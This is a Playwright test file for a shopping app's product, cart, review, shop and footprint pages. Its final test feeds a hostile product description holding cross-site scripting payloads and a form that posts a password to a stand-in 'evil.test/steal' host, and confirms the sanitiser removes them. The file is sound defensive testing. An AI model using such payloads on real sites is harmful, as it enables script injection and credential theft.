import type { Page } from '@playwright/test'
import { test, expect, signIn, topScreen } from './fixtures'
import { expectAccessible } from './axe'

const screen = (page: Page) => topScreen(page)
/**
 * Exact, so the message must be an element's whole text: the button 加入购物车 is not taken for the
 * toast 加入购物车成功.
 */
const toast = (page: Page, text: string) => page.getByText(text, { exact: true })

/**
 * Asks the server, not the screen, so a success toast alone does not prove that the unit reached
 * the cart.
 */
async function cartLines(page: Page, token: string): Promise<number> {
  const res = await page.request.get('/api/selfCart/sum', { headers: { token } })
  return ((await res.json()) as { data: number }).data
}

test('a product opened from the home list shows its pictures, price, reviews and description', async ({
  page,
}) => {
  await page.goto('/')
  const card = screen(page).locator('.product-card').first()
  // Read before the tap, since the detail heading is compared with the title this card had on the
  // list.
  const title = (await card.locator('.product-card__title').textContent())!.trim()
  await card.click()
  await expect(page).toHaveURL(/\/pages\/product\/detail\?id=\d+$/)
  const detail = screen(page)
  await expect(detail.getByRole('heading', { name: title })).toBeVisible()
  await expect(detail.locator('.detail__media img').first()).toBeVisible()
  await expect(detail.locator('.detail__price')).toHaveText(/^￥\d+\.\d{2}$/)
  await expect(detail.getByText(/^已售\d+件$/)).toBeVisible()
  await expect(detail.getByRole('heading', { name: /^宝贝评论\(\d+\)$/ })).toBeVisible()
  await expect(detail.locator('.detail__divider')).toHaveText('商品详情')
  // the description's sanitiser loads as it comes into view
  await detail.locator('.detail__divider').scrollIntoViewIfNeeded()
  await expect(detail.locator('.rich-text img').first()).toBeAttached()
  await expect(detail.getByRole('button', { name: '加入购物车' })).toBeVisible()
  await expectAccessible(page)
})

test('add to cart: the last unit goes in, the next tap says there is none and asks nothing', async ({
  page,
}) => {
  const { token } = await signIn(page)
  const before = await cartLines(page, token)
  // Product 7 must have exactly one unit left here: the first tap takes it and the second must
  // find 0.
  await page.goto('/pages/product/detail?id=7')
  const add = screen(page).getByRole('button', { name: '加入购物车' })
  await add.click()
  await expect(toast(page, '加入购物车成功')).toBeVisible()
  expect(await cartLines(page, token)).toBe(before + 1)
  let asked = 0
  // Attached after the first add, so that save is not counted. The 0 at the end covers both the
  // second add and the buy button.
  page.on('request', (r) => r.url().includes('/selfCart/save') && asked++)
  await add.click()
  await expect(toast(page, '该商品库存为0')).toBeVisible()
  await screen(page).getByRole('button', { name: '立即购买' }).click()
  await expect(toast(page, '该商品库存为0')).toBeVisible()
  expect(asked).toBe(0)
  await expect(page).toHaveURL(/\/pages\/product\/detail\?id=7$/)
})

test('an anonymous visitor meets the login gate on "收藏"', async ({ page }) => {
  await page.goto('/pages/product/detail?id=2')
  await screen(page).getByRole('button', { name: '收藏' }).click()
  const dialog = page.getByRole('dialog')
  await expect(dialog).toContainText('您还未登录')
  await dialog.getByRole('button', { name: '去登录' }).click()
  await expect(page).toHaveURL(/\/pages\/login\/login$/)
})

test('the share poster is drawn from the scan code and shown in the popup', async ({ page }) => {
  await page.goto('/pages/product/detail?id=1')
  const codes: string[] = []
  page.on('response', async (r) => {
    if (r.url().includes('/api/user/getImg')) codes.push(((await r.json()) as { data: string }).data)
  })
  await screen(page).getByRole('button', { name: '分享' }).click()
  const poster = page.getByRole('img', { name: '分享海报' })
  await expect(poster).toBeVisible()
  expect(codes).toHaveLength(1)
  expect(codes[0]).toMatch(/^\/files\/qrcode\/\w+\.png$/)
  const size = await poster.evaluate((img: HTMLImageElement) => [img.naturalWidth, img.naturalHeight])
  // 1400 design units at a 375 px screen
  expect(size[0]).toBe(700)
  expect(size[1]).toBeGreaterThan(700)
  // the served scan code sits at the right edge of the cover, 150 px wide at this screen
  const match = await poster.evaluate(async (img: HTMLImageElement, src: string) => {
    const code = new Image()
    code.src = src
    await code.decode()
    const pixels = (source: CanvasImageSource, w: number, h: number, sx = 0, sy = 0) => {
      const c = document.createElement('canvas')
      c.width = w
      c.height = h
      const ctx = c.getContext('2d')!
      if (sx || sy) ctx.drawImage(source, -sx, -sy)
      else ctx.drawImage(source, 0, 0, w, h)
      return ctx.getImageData(0, 0, w, h).data
    }
    const want = pixels(code, 150, 150)
    let best = Infinity
    for (let y = img.naturalHeight - 150; y >= 0; y--) {
      const got = pixels(img, 150, 150, 520, y)
      let diff = 0
      for (let i = 0; i < want.length; i += 4) diff += Math.abs(want[i] - got[i])
      best = Math.min(best, diff / (150 * 150))
      if (best < 8) break
    }
    return best
  }, codes[0])
  expect(match).toBeLessThan(8)
  // closed and opened again: the same poster, no second drawing; the mask takes taps once the
  // popup is past its first moment
  await expect(page.locator('.overlay')).not.toHaveAttribute('data-tap-hold')
  await page.locator('.overlay').click({ position: { x: 5, y: 5 } })
  await expect(poster).toHaveCount(0)
  await screen(page).getByRole('button', { name: '分享' }).click()
  await expect(poster).toBeVisible()
  expect(codes).toHaveLength(1)
  await expect(page.getByText('生成中...')).toHaveCount(0)
})

test('a scan-code address opens the product directly', async ({ page }) => {
  const code = await page.request.get('/api/user/getImg?page=pages/product/detail&scene=12&width=400')
  expect(((await code.json()) as { status: number }).status).toBe(0)
  // The expected title comes from the server, so the test does not depend on the seeded wording.
  const product = (
    (await (await page.request.get('/api/goods/find?id=12')).json()) as { data: { title: string } }
  ).data
  await page.goto('/pages/product/detail?scene=12')
  await expect(screen(page).getByRole('heading', { name: product.title })).toBeVisible()
})

test('reviews by tab: "差评" shows only low scores, and a product without reviews says so', async ({
  page,
}) => {
  await page.goto('/pages/product/detail?id=1')
  await screen(page)
    .getByRole('button', { name: /查看更多/ })
    .click()
  await expect(page).toHaveURL(/\/pages\/product\/comment\?goodId=1$/)
  const reviews = screen(page).locator('.review')
  await expect(reviews.first()).toBeVisible()
  await screen(page).getByRole('tab', { name: '差评' }).click()
  await expect(screen(page).getByRole('tab', { name: '差评' })).toHaveAttribute('aria-selected', 'true')
  // The end-of-list line shows that the filtered list has arrived. The scores below are read once,
  // without retrying, so they must not be read earlier.
  await expect(screen(page).getByText('已经到底啦~')).toBeVisible()
  // A label "评分 2" becomes 2. Other wording would become NaN, which fails the comparison below.
  const scores = await reviews
    .getByRole('img', { name: /^评分/ })
    .evaluateAll((els) => els.map((el) => Number(el.getAttribute('aria-label')!.replace('评分 ', ''))))
  // every() is true for an empty list, so without this line a tab with no reviews would pass.
  expect(scores.length).toBeGreaterThan(0)
  expect(scores.every((s) => s <= 2)).toBe(true)
  await expectAccessible(page)

  await page.goto('/pages/product/comment?goodId=10')
  await expect(screen(page).getByText('暂无数据~')).toBeVisible()
})

test('the shop row opens the shop with its categories and products', async ({ page }) => {
  await page.goto('/pages/product/detail?id=1')
  await screen(page).getByRole('button', { name: /^商家/ }).click()
  await expect(page).toHaveURL(/\/pages\/shop\/detail\?merchantId=\d+$/)
  const shop = screen(page)
  await expect(shop.getByText('自营')).toBeVisible()
  await expect(shop.getByRole('img', { name: /^综合评分/ })).toBeVisible()
  await expect(shop.getByRole('button', { name: '导航到店' })).toBeVisible()
  const tabs = shop.getByRole('tab')
  await expect(tabs.first()).toHaveAttribute('aria-selected', 'true')
  await expect(shop.locator('.product-card').first()).toBeVisible()
  await tabs.nth(1).click()
  await expect(tabs.nth(1)).toHaveAttribute('aria-selected', 'true')
  // The second category may hold products or none, so either closing line will do.
  await expect(shop.getByText(/已经到底啦~|暂无数据~/)).toBeVisible()
  await expectAccessible(page)
})

test('favourites and footprint after a visit; a footprint is deleted after "确认"', async ({ page }) => {
  await signIn(page, '13800000003')
  await page.goto('/pages/product/detail?id=3')
  const title = (await screen(page).locator('.detail__title').textContent())!.trim()
  await screen(page).getByRole('button', { name: '收藏' }).click()
  await expect(toast(page, '收藏成功')).toBeVisible()
  await expect(screen(page).getByRole('button', { name: '收藏' })).toHaveAttribute('aria-pressed', 'true')

  await page.goto('/pages/user/collect')
  // A list of one title demands exactly one card, so this user must have no other favourite when
  // the test starts.
  await expect(screen(page).locator('.product-card__title')).toHaveText([title])
  await expectAccessible(page)

  await page.goto('/pages/user/footprint')
  await expect(screen(page).getByText(/^提示: 足迹最多保存100个宝贝/)).toBeVisible()
  // other journeys sign in as this user too: the visit is the newest footprint, not the only one
  await expect(screen(page).locator('.product-card__title').first()).toHaveText(title)
  await expectAccessible(page)
  const cards = screen(page).locator('.product-card')
  // Taken once the newest card is showing, as count() does not wait. The deletion must leave one
  // fewer: from 1 to 0, for example.
  const before = await cards.count()
  await screen(page).getByRole('button', { name: '删除足迹' }).first().click()
  const ask = page.getByRole('dialog')
  await expect(ask).toContainText('确定要删除此足迹吗？')
  await ask.getByRole('button', { name: '确认' }).click()
  // The locator is looked up afresh, so this is the notice that follows the question.
  await expect(page.getByRole('dialog')).toContainText('删除成功')
  await page.getByRole('dialog').getByRole('button', { name: '确定' }).click()
  await expect(cards).toHaveCount(before - 1)
  if (before === 1) {
    // the empty picture waits for a refresh
    await expect(screen(page).getByText('暂无数据')).toHaveCount(0)
  }
})

test('a hostile description shows its text and pictures and runs nothing', async ({ page }) => {
  // The script, onerror, link and svg pieces would each write their own name to window.__pwned, so
  // a failure tells which one ran. The last piece borrows the class of the app's own overlay to
  // try to cover the screen.
  const hostile = [
    '<p style="color:#d1081e">红色段落</p>',
    '<img src="/files/seed/goods-1-2.svg" alt="详情图">',
    '<script>window.__pwned = "script"</script>',
    '<img src="nope.png" onerror="window.__pwned = \'onerror\'">',
    '<a href="javascript:window.__pwned=\'link\'">脚本链接</a>',
    '<a href="data:text/html,<script>alert(1)</script>">数据链接</a>',
    '<svg onload="window.__pwned = \'svg\'"><circle r="4"></circle></svg>',
    '<form action="https://evil.test/steal"><input name="pwd"><button>提交</button></form>',
    '<iframe src="https://evil.test"></iframe>',
    '<div class="overlay" style="position:fixed;inset:0;z-index:9999;background:#000">全屏遮罩</div>',
  ].join('')
  // Must be set before the page opens. It passes on the real answer with only the description
  // replaced, so the rest of the screen behaves as usual.
  await page.route('**/api/goods/find?*', async (route) => {
    const res = await route.fetch()
    const json = (await res.json()) as { data: Record<string, unknown> }
    json.data.descrition = hostile
    await route.fulfill({ response: res, json })
  })
  await page.goto('/pages/product/detail?id=1')
  await screen(page).locator('.detail__divider').scrollIntoViewIfNeeded()
  const rich = screen(page).locator('.rich-text')
  // #d1081e is 209, 8, 30: a plain colour survives the cleaning, though the fixed position further
  // down must not.
  await expect(rich.getByText('红色段落')).toHaveCSS('color', 'rgb(209, 8, 30)')
  await expect(rich.getByRole('img', { name: '详情图' })).toBeAttached()
  await expect(rich.getByText('全屏遮罩')).toBeAttached()
  // A broken picture reports its error some time after it is inserted, so checking at once could
  // pass before a handler had its chance to run.
  await page.waitForTimeout(300)
  expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
  expect(await rich.locator('script, form, input, button, iframe, [onerror], [onload]').count()).toBe(0)
  // The link text stays readable, but null means that the href attribute is gone altogether.
  for (const name of ['脚本链接', '数据链接']) {
    expect(await rich.getByText(name).evaluate((a) => a.getAttribute('href'))).toBeNull()
  }
  // The computed style counts both the inline style and the app's own rules for this class.
  const overlay = await rich.locator('.overlay').evaluate((el) => getComputedStyle(el).position)
  expect(overlay).not.toBe('fixed')
  // the bottom bar is still the topmost thing at its place
  await screen(page).getByRole('button', { name: '加入购物车' }).click({ trial: true })
})
